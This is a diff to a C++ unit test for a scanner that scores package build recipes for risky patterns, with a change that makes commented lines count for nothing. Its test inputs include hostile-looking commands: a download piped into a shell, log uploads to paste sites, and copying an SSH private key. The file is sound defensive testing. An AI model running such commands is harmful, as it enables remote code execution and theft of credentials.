@@ -33,7 +33,8 @@ TEST(TrustPatterns, WhatHitsAndWhatItCosts) {
         {"BUN  install\tsteal", 0, 0, 1},
         {"npm install --cache \"$srcdir/npm-cache\"", 100, 0, 0},
         // 2: download piped into a shell; `.` stops at a line feed, `\s` does not
-        {"# curl $url | sh\n", 0, 0, 1},
+        {"curl $url | sh\n", 0, 0, 1},
+        {"# curl $url | sh\n", 100, 0, 0},  // a comment counts for nothing
         {"CURL x | BASH", 0, 0, 1},
         {"curl x |\n  bash", 0, 0, 1},
         {"curl x\n| bash", 100, 0, 0},
@@ -50,9 +51,10 @@ TEST(TrustPatterns, WhatHitsAndWhatItCosts) {
         {"curl -F f=@log https://0x0.st", 5, 0, 1},
         {"https://termbin.com https://TRANSFER.SH", 0, 0, 2},
         {"transferXsh 0x0Xst fileXio", 100, 0, 0},
-        // 8 to 11, comments counting like code
+        // 8 to 11; comments count for nothing
         {"systemctl enable foo.service", 65, 1, 0},
-        {"# systemctl restart x.timer\nsystemctl start y.service", 30, 2, 0},
+        {"systemctl restart x.timer\nsystemctl start y.service", 30, 2, 0},
+        {"# systemctl restart x.timer\nsystemctl start y.service", 65, 1, 0},
         {"systemctl enable foo.socket", 100, 0, 0},
         {"mkdir -p /var/lib/foo && cp a b", 60, 1, 0},
         {"cp ~/.ssh/id_rsa ~/.mozilla/x", 40, 2, 0},
@@ -131,9 +133,12 @@ TEST(TrustPatterns, CalculateScoresAWholeRecipe) {
     EXPECT_EQ(substitution.total, 64u);
     EXPECT_EQ(classify_status(0, substitution), ScanStatus::Dangerous);
 
-    const TrustScore ebpf = scorer().calculate(clean + "depends=(bcc)\n", "https://github.com/j");
+    const TrustScore ebpf = scorer().calculate(clean + "check() {\n  bcc --version\n}\n", "https://github.com/j");
     EXPECT_EQ(ebpf.total, 79u);
     EXPECT_EQ(classify_status(0, ebpf), ScanStatus::Warning);
+
+    // A dependency is data that makepkg reads, no eBPF code.
+    EXPECT_EQ(scorer().calculate(clean + "depends=(bcc)\n", "https://github.com/j").total, 96u);
 }
 
 std::string repeated(std::string_view line, std::size_t times) {
